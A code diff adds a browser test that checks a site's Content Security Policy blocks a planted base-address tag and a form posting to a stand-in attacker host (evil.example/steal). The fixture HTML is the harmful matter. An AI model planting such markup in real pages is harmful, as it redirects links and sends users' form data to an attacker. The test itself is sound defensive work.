@@ -90,6 +90,16 @@ describe("page frame in a real browser", () => {
     await page.close();
   });
 
+  it("refuses a planted base address and a form posting elsewhere", async () => {
+    const planted =
+      '<!doctype html><html><head><base href="https://evil.example/"></head><body>' +
+      '<form id="f" method="post" action="https://evil.example/steal"><input name="a" value="1"></form></body></html>';
+    const { page, violations } = await open(planted, CONTENT_SECURITY_POLICY);
+    await page.evaluate(() => (document.getElementById("f") as HTMLFormElement).submit());
+    await expect.poll(() => [...violations].sort()).toEqual(["base-uri", "form-action"]);
+    await page.close();
+  });
+
   it("needs nothing the site's security policy forbids", async () => {
     const { page, violations } = await open(doc, CONTENT_SECURITY_POLICY);
     await page.waitForLoadState("load");
